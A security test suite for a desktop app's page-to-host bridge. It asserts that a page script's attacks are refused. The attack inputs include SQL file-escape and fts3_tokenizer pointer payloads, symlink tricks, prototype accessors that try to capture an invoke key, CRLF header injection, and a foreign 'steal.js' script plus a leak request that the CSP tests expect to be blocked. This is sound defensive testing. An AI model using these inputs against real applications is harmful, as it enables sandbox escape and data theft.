// Attacks a page script can make on the real program, each refused with nothing changed on
// disk: SQL that reaches other files or native pointers, links in the data folder, script and
// requests the page's content-security policy does not allow, a header that would move the
// bridge to its slow channel, capturing the invoke key, moving the window to a foreign site,
// and arguments nested deep enough to exhaust a stack.
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import {
  existsSync,
  readFileSync,
  statSync,
  symlinkSync,
  writeFileSync,
} from "node:fs";
import path from "node:path";
import { startDriver, waitFor, withApp } from "./harness.mjs";

let driver;
before(async () => {
  driver = await startDriver();
});
after(async () => {
  await driver.stop();
});

const DB = "sqlite:attack.db";

/** Opens the attack database with one table `k` holding the row 'kept'. */
async function keptTable(app) {
  const setup = await app.page(
    `await bridge.invokeHost("HostDatabase.load", { url: args[0] });
     return await bridge.invokeHost("HostDatabase.execute", { db: args[0],
       query: "CREATE TABLE k(x); INSERT INTO k VALUES ('kept')", values: [] });`,
    DB,
  );
  assert.ok(setup.ok, setup.error);
}

/** Runs `query` as a statement and as a read; both must answer `expected`. */
async function bothAnswer(app, query, values, expected) {
  for (const op of ["execute", "select"]) {
    const r = await app.call(`HostDatabase.${op}`, { db: DB, query, values });
    assert.deepEqual(r, expected, `${op} ${query}`);
  }
}

describe("a page script attacking the host", () => {
  it("cannot reach files beyond its database through SQL", async () => {
    await withApp(driver, {}, async (app) => {
      const outside = path.join(app.dirs.root, "outside.db");
      const copy = path.join(app.dirs.root, "copy.db");
      await keptTable(app);
      const cases = [
        [`ATTACH DATABASE '${outside}' AS o`, "not authorized"],
        [`VACUUM INTO '${copy}'`, "authorization denied"],
        ["DETACH DATABASE main", "not authorized"],
        ["PRAGMA writable_schema = ON", "not authorized"],
        ["PRAGMA trusted_schema = OFF", "not authorized"],
        [`PRAGMA temp_store_directory = '${app.dirs.root}'`, "not authorized"],
        [
          "SELECT load_extension('/usr/lib/x86_64-linux-gnu/libsqlite3.so.0')",
          "not authorized to use function: load_extension",
        ],
        [
          "UPDATE sqlite_master SET sql = 'CREATE TABLE k(y)' WHERE name = 'k'",
          "table sqlite_master may not be modified",
        ],
      ];
      for (const [query, error] of cases)
        await bothAnswer(app, query, [], { ok: false, error });
      assert.equal(existsSync(outside), false);
      assert.equal(existsSync(copy), false);
      const db = app.sqlite("attack.db");
      try {
        assert.equal(
          db.prepare("SELECT sql FROM sqlite_master WHERE name = 'k'").get()
            .sql,
          "CREATE TABLE k(x)",
        );
        assert.equal(db.prepare("SELECT x FROM k").get().x, "kept");
      } finally {
        db.close();
      }
    });
  });

  it("cannot learn or plant a native pointer through SQL", async () => {
    await withApp(driver, {}, async (app) => {
      await keptTable(app);
      const refused = {
        ok: false,
        error: "not authorized to use function: fts3_tokenizer",
      };
      const pointer = [0x41, 0x41, 0x41, 0x41, 0x41, 0x41, 0x41, 0x41];
      const cases = [
        // The address of the built-in tokenizer inside the library.
        ["SELECT hex(fts3_tokenizer('simple')) AS a", []],
        // A pointer planted as the tokenizer, written in the statement and bound.
        ["SELECT fts3_tokenizer('simple', x'4141414141414141')", []],
        ["SELECT fts3_tokenizer(?, ?)", ["simple", pointer]],
        // The same from a trigger the page plants for itself.
        [
          "CREATE TRIGGER IF NOT EXISTS p AFTER INSERT ON k BEGIN " +
            "SELECT fts3_tokenizer('simple', x'4141414141414141'); END; " +
            "INSERT INTO k VALUES ('planted')",
          [],
        ],
      ];
      for (const [query, values] of cases)
        await bothAnswer(app, query, values, refused);
      // A full-text table still uses the real tokenizer, and the program lives on.
      const fts = await app.call("HostDatabase.select", {
        db: DB,
        query:
          "CREATE VIRTUAL TABLE f USING fts3(body, tokenize=simple); " +
          "INSERT INTO f VALUES ('still alive'); " +
          "SELECT body FROM f WHERE f MATCH 'alive'",
        values: [],
      });
      assert.deepEqual(fts, { ok: true, value: [{ body: "still alive" }] });
      const db = app.sqlite("attack.db");
      try {
        assert.deepEqual(
          db
            .prepare("SELECT x FROM k")
            .all()
            .map((r) => r.x),
          ["kept"],
        );
      } finally {
        db.close();
      }
    });
  });

  it("cannot write, copy, rename or remove through a link in the data folder", async () => {
    await withApp(driver, {}, async (app) => {
      const target = path.join(app.dirs.root, "planted.txt");
      const secret = path.join(app.dirs.root, "secret.txt");
      writeFileSync(secret, "secret");
      const inside = path.join(app.dirs.data, "inside.txt");
      writeFileSync(inside, "inside");
      symlinkSync(target, path.join(app.dirs.data, "dangling"));
      symlinkSync(secret, path.join(app.dirs.data, "to-secret"));
      for (const name of ["dangling", "to-secret"]) {
        const link = path.join(app.dirs.data, name);
        const cases = [
          ["HostFiles.copy_file", { fromPath: inside, toPath: link }],
          ["HostFiles.rename", { oldPath: inside, newPath: link }],
          ["HostFiles.remove", { path: link }],
          ["HostFiles.write_text_file", { path: link, data: "x" }],
        ];
        for (const [command, args] of cases) {
          const r = await app.call(command, args);
          assert.equal(r.ok, false, `${command} ${name}`);
          assert.match(
            r.error,
            new RegExp(`${name}: refused: the path is a symbolic link`),
            command,
          );
        }
      }
      assert.equal(existsSync(target), false);
      assert.equal(readFileSync(secret, "utf8"), "secret");
      assert.equal(readFileSync(inside, "utf8"), "inside");
    });
  });

  it("cannot capture the invoke key by replacing built-ins or planting accessors", async () => {
    await withApp(driver, {}, async (app) => {
      const r = await app.page(`
        const seen = [];
        const look = (where, value) => { if (typeof value === "string" && value.length === 20) seen.push(where); };
        const scan = (where, object) => {
          try { for (const k of Reflect.ownKeys(object ?? {})) look(where + "." + String(k), object[k]); } catch {}
          try { if (object && object.headers) scan(where + ".headers", object.headers); } catch {}
        };
        const saved = { assign: Object.assign, fetch: window.fetch, stringify: JSON.stringify, Headers: window.Headers };
        const planted = ["Host-Invoke-Key", "headers", "signal", "credentials", "cache", "redirect", "referrer",
          "referrerPolicy", "integrity", "keepalive", "mode", "priority", "window", "duplex", "method", "body",
          "key", "Content-Type"];
        for (const name of planted) {
          Object.defineProperty(Object.prototype, name, { configurable: true,
            get() { scan("get " + name, this); return undefined; },
            set(v) { look("set " + name, v); scan("set " + name, this); } });
        }
        Object.assign = function (...a) { for (const o of a) scan("Object.assign", o); return saved.assign(...a); };
        window.fetch = function (u, init) { scan("fetch", init); return saved.fetch(u, init); };
        JSON.stringify = function (v, ...rest) { scan("JSON.stringify", v); return saved.stringify(v, ...rest); };
        window.Headers = function (init) { scan("Headers", init); return new saved.Headers(init); };
        let result;
        try {
          result = await bridge.invokeHost("HostPaths.join", { paths: ["a", "b"] });
        } finally {
          for (const name of planted) delete Object.prototype[name];
          Object.assign = saved.assign; window.fetch = saved.fetch; JSON.stringify = saved.stringify;
          window.Headers = saved.Headers;
        }
        return { result, seen };`);
      assert.ok(r.ok, r.error);
      assert.deepEqual(r.value, { result: "a/b", seen: [] });
    });
  });

  it("cannot show a foreign page in the window", async () => {
    await withApp(driver, {}, async (app) => {
      const cases = [
        // [address, handed to the system's browser]
        ["https://example.com/elsewhere", true],
        ["http://127.0.0.1:9/attack", true],
        ["file:///etc/passwd", false],
        ["data:text/html,<script>1</script>", false],
      ];
      for (const [address, handed] of cases) {
        await app.page(
          "setTimeout(() => { location.href = args[0]; }, 0); return null;",
          address,
        );
        // Give the attempt time to start; then the window must show the program's own page
        // again (a load the shell could not stop in time is replaced by its start page, which
        // takes longer on a busy machine), never the foreign one with or without the bridge.
        await new Promise((resolve) => setTimeout(resolve, 700));
        const own = { ok: true, value: ["app://localhost", "object"] };
        const shown = () =>
          app.page("return [location.origin, typeof window.__hostBridge];");
        // A look taken while the window replaces the page is cut short by the unload: not yet.
        await waitFor(
          async () =>
            JSON.stringify(await shown().catch(() => null)) ===
            JSON.stringify(own),
          10_000,
        );
        assert.deepEqual(await shown(), own, address);
        if (handed) await waitFor(() => driver.opened().includes(address));
        else assert.equal(driver.opened().includes(address), false, address);
      }
      // Host calls still work from the program's page.
      assert.deepEqual(
        await app.call("HostPaths.join", { paths: ["x", "y"] }),
        { ok: true, value: "x/y" },
      );
    });
  });

  it("is held by the page's content-security policy to what the app loads", async () => {
    await withApp(driver, {}, async (app) => {
      const r = await app.page(
        `
        const policy = (await fetch(location.origin + "/index.html")).headers.get("Content-Security-Policy");
        const violations = [];
        document.addEventListener("securitypolicyviolation", (e) =>
          violations.push(e.effectiveDirective.replace(/-elem$/, "") + " " + (e.blockedURI || "inline")));
        const settled = (attempt) => attempt.then(() => "loaded", () => "failed");
        const image = (src) => new Promise((resolve) => {
          const img = new Image();
          img.onload = img.onerror = resolve;
          img.src = src;
        });
        // What the app itself loads: its backend and the configured map tiles (the tile may
        // fail to arrive here, unreachable; it must not be refused).
        if (args[0]) await settled(fetch(args[0] + "/auth/v1/health"));
        await image("https://tile.openstreetmap.org/0/0/0.png");
        // A script planted in the page's markup, one of another site, a request that would
        // carry data off to a site the app does not use, and an image of such a site.
        const inline = document.createElement("script");
        inline.textContent = "window.__plantedInline = true;";
        document.head.appendChild(inline);
        const foreign = document.createElement("script");
        foreign.src = "https://scripts.example/steal.js";
        const foreignScript = new Promise((resolve) => { foreign.onload = foreign.onerror = resolve; });
        document.head.appendChild(foreign);
        await foreignScript;
        const leak = await settled(fetch("http://127.0.0.1:9/leak?k=1"));
        await image("https://images.example/pixel.png");
        // Violations are reported in order, so once the last refusal is in, every one is.
        while (!violations.some((v) => v.includes("images.example")))
          await new Promise((resolve) => setTimeout(resolve, 20));
        return { policy, planted: window.__plantedInline === true, leak, violations };`,
        process.env.QUELVAR_BACKEND_URL,
      );
      assert.ok(r.ok, r.error);
      const { policy, planted, leak, violations } = r.value;
      assert.match(
        policy,
        /(^|; )script-src 'self' 'unsafe-eval'( 'sha256-[^']+')+(;|$)/,
      );
      assert.match(policy, /(^|; )object-src 'none'(;|$)/);
      assert.equal(planted, false);
      assert.equal(leak, "failed");
      assert.deepEqual(
        violations.map((v) => v.replace(/^(\S+ \w+:\/\/[^/]+).*$/, "$1")),
        [
          "script-src inline",
          "script-src https://scripts.example",
          "connect-src http://127.0.0.1:9",
          "img-src https://images.example",
        ],
      );
    });
  });

  it("refuses a host call whose header holds a line break, keeping the fast channel", async () => {
    await withApp(driver, {}, async (app) => {
      const file = path.join(app.dirs.data, "big.bin");
      const r = await app.page(
        `
        // Calls handed to the slow message channel pass the page's document as this event.
        let relayed = 0;
        document.addEventListener("quelvar-host-call", () => relayed++, true);
        const write = (options) => bridge.invokeHost("HostFiles.write_file",
          new Uint8Array(8 * 1024 * 1024).fill(7), { headers: { path: encodeURIComponent(args[0]), ...options } });
        const refused = [];
        for (const options of [{ options: "{}\\n" }, { options: "{}\\r\\nX-Planted: 1" }, { "bad name": "x" }])
          refused.push(await write(options).then(() => "ran", (e) => String(e)));
        await write({});
        return { refused, relayed };`,
        file,
      );
      assert.ok(r.ok, r.error);
      assert.deepEqual(r.value.refused, [
        "Refused HostFiles.write_file: header options holds a line break",
        "Refused HostFiles.write_file: header options holds a line break",
        'Refused HostFiles.write_file: header name "bad name" is not valid',
      ]);
      // Every call went to the scheme endpoint: none fell back to the message channel.
      assert.equal(r.value.relayed, 0);
      assert.equal(statSync(file).size, 8 * 1024 * 1024);
    });
  });

  it("cannot crash the program with deeply nested arguments", async () => {
    await withApp(driver, {}, async (app) => {
      const file = path.join(app.dirs.data, "deep.bin");
      const r = await app.page(
        `
        const results = [];
        // Arguments nested 100,000 deep, sent with the key by the page's own bridge.
        let deep = 0;
        for (let i = 0; i < 100000; i++) deep = [deep];
        results.push(await bridge.invokeHost("HostPaths.join", { paths: deep }).then(() => "ran", (e) => String(e)));
        // The same in the write options header, which the file service reads as JSON.
        results.push(await bridge.invokeHost("HostFiles.write_file", new Uint8Array([1]),
          { headers: { path: encodeURIComponent(args[0]), options: "[".repeat(100000) } }).then(() => "ran", (e) => String(e)));
        results.push(await bridge.invokeHost("HostPaths.join", { paths: ["still", "alive"] }));
        return results;`,
        file,
      );
      assert.ok(r.ok, r.error);
      const [deepArgs, deepHeader, after] = r.value;
      assert.match(
        deepArgs,
        /^(Refused HostPaths\.join: arguments nested deeper than 64 levels|invalid arguments for HostPaths\.join: RangeError.*)$/,
      );
      // A header too deep to read counts as no options: a plain write of the one byte.
      assert.equal(deepHeader, "ran");
      assert.deepEqual([...readFileSync(file)], [1]);
      assert.equal(after, "still/alive");
    });
  });
});
